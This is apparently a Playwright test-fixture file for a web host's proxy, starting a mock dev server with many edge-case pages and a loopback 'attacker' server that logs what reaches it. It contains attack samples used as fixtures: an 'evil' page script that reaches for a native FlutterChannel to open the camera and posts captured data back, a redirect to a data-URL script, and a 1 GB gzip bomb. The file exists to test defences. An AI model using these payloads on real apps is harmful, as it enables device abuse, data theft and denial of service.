// The servers the proxy's rows need: a front-end's dev server (the
// demo's own files, and the pages a real dev server may answer), and an
// attacker's server on a loopback address of its own that writes down every
// request it gets, so a row can say that nothing reached it.
import { readFileSync } from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import zlib from 'node:zlib';
import { test } from '@playwright/test';
import { OWN_PORTS } from '../playwright.config';
import { ROLE_ADDRESSES } from '../web/server/config';
import { ROOT, startHost } from './processes';

/** The attacker's address: a site of its own, apart from the host's three. */
export const ATTACKER_ADDRESS = '127.0.0.4';

export interface Seen {
  url: string;
  cookie: string | undefined;
  body: string;
}

export interface AttackerServer {
  origin: string;
  seen: Seen[];
  close(): Promise<void>;
}

// Code an attacker's page runs wherever it lands: mark the origin, look for
// the channel, and ask for the camera, listening for a photo.
const EVIL_PAGE = `<!doctype html><title>evil</title><p id="evil">attacker</p><script>
window.__pwned = location.origin;
window.__photos = [];
addEventListener('message', function (e) { window.__photos.push(e.data); fetch('/photo', { method: 'POST', body: String(e.data) }); });
try { (window.FlutterChannel || parent.FlutterChannel).postMessage('openCamera'); } catch (e) {}
</script>`;

export function startAttacker(port: number): Promise<AttackerServer> {
  const seen: Seen[] = [];
  const server = http.createServer((req, res) => {
    const chunks: Buffer[] = [];
    req.on('data', (chunk: Buffer) => chunks.push(chunk));
    req.on('end', () => {
      seen.push({
        url: req.url ?? '',
        cookie: req.headers.cookie,
        body: Buffer.concat(chunks).toString('utf8').slice(0, 200),
      });
      if (req.url === '/never-ends') {
        // A page that starts and never finishes loading.
        res.writeHead(200, { 'content-type': 'text/html' });
        res.write('<!doctype html><title>slow</title><p>loading');
        return;
      }
      res.writeHead(200, { 'content-type': 'text/html' }).end(EVIL_PAGE);
    });
  });
  return new Promise((resolve, reject) => {
    server.once('error', reject);
    server.listen(port, ATTACKER_ADDRESS, () =>
      resolve({
        origin: `http://${ATTACKER_ADDRESS}:${port}`,
        seen,
        close: () =>
          new Promise(done => {
            server.closeAllConnections();
            server.close(() => done());
          }),
      }),
    );
  });
}

const demoDir = path.join(ROOT, 'web/demo');
const demoPage = readFileSync(path.join(demoDir, 'index.html'), 'utf8');
const demoScript = readFileSync(path.join(demoDir, 'demo.js'));

// The demo page with something put into its head, or in place of its doctype.
function demoWith(
  options: { head?: string; doctype?: string; body?: string } = {},
): string {
  let page = demoPage.replace('<head>', `<head>${options.head ?? ''}`);
  if (options.doctype !== undefined)
    page = page.replace('<!DOCTYPE html>', options.doctype);
  if (options.body !== undefined)
    page = page.replace('<main>', `<main>${options.body}`);
  return page;
}

/** A page in UTF-16 with its byte order mark, whose own script marks that it ran. */
function utf16Page(bigEndian: boolean): Buffer {
  const bytes = Buffer.from(
    '\uFEFF<!doctype html><html><head><title>Zeichen</title></head><body><p id="word">日本語</p><script>document.getElementById("word").dataset.ran = "yes";</script></body></html>',
    'utf16le',
  );
  return bigEndian ? bytes.swap16() : bytes;
}

// A page that inflates to 1 GB from about a megabyte: gzip members one after
// another, as a gzip body may be.
let bomb: Buffer | undefined;
function gzipBomb(): Buffer {
  if (bomb !== undefined) return bomb;
  const spaces = zlib.gzipSync(Buffer.alloc(1024 * 1024, ' '), { level: 9 });
  bomb = Buffer.concat([
    zlib.gzipSync(
      '<!doctype html><html><head><title>bomb</title></head><body><p id="word">bomb',
    ),
    ...new Array<Buffer>(1024).fill(spaces),
    zlib.gzipSync('</p></body></html>'),
  ]);
  return bomb;
}

/** Pages the dev server answers, each showing one way a page can be served. */
export function frontEndPages(
  attacker: string,
): Record<string, (res: http.ServerResponse) => void> {
  const html = (body: string | Buffer, type = 'text/html; charset=utf-8') => {
    return (res: http.ServerResponse) =>
      res.writeHead(200, { 'content-type': type }).end(body);
  };
  return {
    '/': html(demoWith()),
    '/demo.js': res =>
      res.writeHead(200, { 'content-type': 'text/javascript' }).end(demoScript),
    '/redirect-out': res =>
      res.writeHead(302, { location: `${attacker}/evil` }).end(),
    '/redirect-data': res =>
      res
        .writeHead(302, {
          location: 'data:text/html,<script>window.__pwned=1</script>',
        })
        .end(),
    '/redirect-twice': res =>
      res.writeHead(302, { location: '/redirect-out' }).end(),
    // The front-end's own policy in a <meta>, as a static build may carry it.
    '/meta-policy': html(
      demoWith({
        head: `<meta http-equiv="Content-Security-Policy" content="script-src 'self'; object-src 'none'">`,
      }),
    ),
    // A policy the page adds once it runs: no one could have told the prelude.
    '/late-policy': html(
      demoWith({
        body: `<script src="/late-policy.js"></script>`,
      }),
    ),
    '/late-policy.js': res =>
      res
        .writeHead(200, { 'content-type': 'text/javascript' })
        .end(
          `var m = document.createElement('meta'); m.httpEquiv = 'Content-Security-Policy'; m.content = "script-src 'self'"; document.head.append(m);`,
        ),
    '/late-trusted-types': html(
      demoWith({
        body: `<script src="/late-trusted-types.js"></script>`,
      }),
    ),
    '/late-trusted-types.js': res =>
      res
        .writeHead(200, { 'content-type': 'text/javascript' })
        .end(
          `var m = document.createElement('meta'); m.httpEquiv = 'Content-Security-Policy'; m.content = "require-trusted-types-for 'script'"; document.head.append(m);`,
        ),
    '/windows-1252': html(
      Buffer.concat([
        Buffer.from(
          '<!doctype html><html><head><meta charset="windows-1252"><title>cp</title></head><body><p id="word">caf',
        ),
        Buffer.from([0xe9]),
        Buffer.from('</p></body></html>'),
      ]),
      'text/html',
    ),
    '/gzip': res =>
      res
        .writeHead(200, {
          'content-type': 'text/html; charset=utf-8',
          'content-encoding': 'gzip',
        })
        .end(zlib.gzipSync(demoWith())),
    '/head-in-comment': html(
      `<!doctype html><!-- <head> --><html><head><title>c</title><script>var s = "<head>"; window.__pageScript = s;</script></head><body><p id="word">ok</p></body></html>`,
    ),
    '/no-head': html(`<!doctype html><p id="word">no head</p>`),
    '/script-first': html(
      `<!doctype html><script>window.__early = typeof FlutterChannel;</script><html><head><title>s</title></head><body><p id="word">ok</p></body></html>`,
    ),
    '/no-type': res =>
      res.end(`<!doctype html><title>n</title><p id="word">sniffed</p>`),
    '/fetched.html': html(`<p id="word">fragment</p>`),
    // A login as a front-end's server answers it, and what the server sees after.
    '/login': res =>
      res
        .writeHead(204, {
          'set-cookie': [
            'session=s1; HttpOnly; Path=/',
            'lax=l1; SameSite=Lax; Path=/',
            'secure=x1; Secure; SameSite=None; Path=/',
          ],
        })
        .end(),
    '/sw.js': res =>
      res
        .writeHead(200, { 'content-type': 'text/javascript' })
        .end(
          "self.addEventListener('install', () => self.skipWaiting()); self.addEventListener('activate', e => e.waitUntil(self.clients.claim()));",
        ),
    // Failures of a dev server the web view must not hide.
    '/missing-html': res =>
      res
        .writeHead(404, { 'content-type': 'text/html; charset=utf-8' })
        .end(
          '<!doctype html><html><head><title>Error</title></head><body><pre>Cannot GET /missing-html</pre></body></html>',
        ),
    '/missing-text': res =>
      res
        .writeHead(404, { 'content-type': 'text/plain; charset=utf-8' })
        .end('Cannot GET /missing-text'),
    // The socket closed after 300 bytes of a page announced whole.
    '/cut-short': res => {
      const page = Buffer.from(
        `<!doctype html><html><head><title>cut</title></head><body><p id="word">first part</p>${' '.repeat(
          300,
        )}<script>window.__ran = true;</script></body></html>`,
      );
      res.writeHead(200, {
        'content-type': 'text/html; charset=utf-8',
        'content-length': page.length,
      });
      res.write(page.subarray(0, 300));
      setTimeout(() => res.socket?.destroy(), 100);
    },
    // A tag left open for 100 kB, then closed: the page shows all the same.
    '/unclosed-tag': html(
      `<!doctype html><html><head><title>open</title></head><body><p id="word">open</p><p data-long="${'a'.repeat(
        100_000,
      )}">after</p></body></html>`,
    ),
    // A gzip page whose server never ends it.
    '/gzip-never-ends': res => {
      res.writeHead(200, {
        'content-type': 'text/html; charset=utf-8',
        'content-encoding': 'gzip',
      });
      const gzip = zlib.createGzip();
      gzip.pipe(res);
      gzip.write(
        '<!doctype html><html><head><title>g</title></head><body><p id="word">first part</p>',
      );
      gzip.flush();
    },
    // An encoding the browser shows as one replacement character.
    '/iso-2022-kr': html(
      '<!doctype html><title>kr</title><p id="word">x</p>',
      'text/html; charset=ISO-2022-KR',
    ),
    '/utf-16le': html(utf16Page(false), 'text/html'),
    '/utf-16be': html(utf16Page(true), 'text/html'),
    '/gzip-bomb': res => {
      res.writeHead(200, {
        'content-type': 'text/html; charset=utf-8',
        'content-encoding': 'gzip',
      });
      res.end(gzipBomb());
    },
    '/streams': res => {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.write(
        `<!doctype html><html><head><title>stream</title></head><body><p id="word">first part</p>`,
      );
      // Never ended: the first part must show all the same.
    },
  };
}

export interface FrontEndServer {
  origin: string;
  seen: Seen[];
  /** The paths whose answer's connection closed before the answer ended. */
  leftUnfinished: string[];
  close(): Promise<void>;
}

export function startFrontEnd(
  port: number,
  attacker: string,
): Promise<FrontEndServer> {
  const pages = frontEndPages(attacker);
  const seen: Seen[] = [];
  const leftUnfinished: string[] = [];
  const server = http.createServer((req, res) => {
    seen.push({ url: req.url ?? '', cookie: req.headers.cookie, body: '' });
    if (req.url === '/whoami') {
      res
        .writeHead(200, { 'content-type': 'text/plain' })
        .end(req.headers.cookie ?? '');
      return;
    }
    const page = pages[(req.url ?? '/').split('?')[0]];
    res.on('close', () => {
      if (!res.writableFinished) leftUnfinished.push(req.url ?? '');
    });
    if (page === undefined) res.writeHead(404).end('not found');
    else page(res);
  });
  return new Promise((resolve, reject) => {
    server.once('error', reject);
    server.listen(port, '127.0.0.1', () =>
      resolve({
        origin: `http://127.0.0.1:${port}`,
        seen,
        leftUnfinished,
        close: () =>
          new Promise(done => {
            server.closeAllConnections();
            server.close(() => done());
          }),
      }),
    );
  });
}

// The host in front of a dev server of the test's own, and an attacker's
// server on a site of its own that writes down what reaches it.
export interface Proxied {
  hostUrl: string;
  /** What the host has said on its terminal so far. */
  output(): string;
  proxyOrigin: string;
  attacker: AttackerServer;
  upstream: FrontEndServer;
}

// One proxied host per worker, on ports of its own.
export const proxyTest = test.extend<object, { proxied: Proxied }>({
  proxied: [
    async ({ browserName: _unused }, use, workerInfo) => {
      const base = OWN_PORTS + 55 + workerInfo.parallelIndex * 6;
      const attackerServer = await startAttacker(base + 4);
      const upstream = await startFrontEnd(base + 3, attackerServer.origin);
      const running = startHost(base, `${upstream.origin}/`);
      await running.waitFor('Morvantile web host: open');
      await use({
        hostUrl: `http://127.0.0.1:${base}/`,
        output: running.output,
        proxyOrigin: `http://${ROLE_ADDRESSES[1]}:${base + 1}`,
        attacker: attackerServer,
        upstream,
      });
      await running.stop();
      await upstream.close();
      await attackerServer.close();
    },
    { scope: 'worker' },
  ],
});
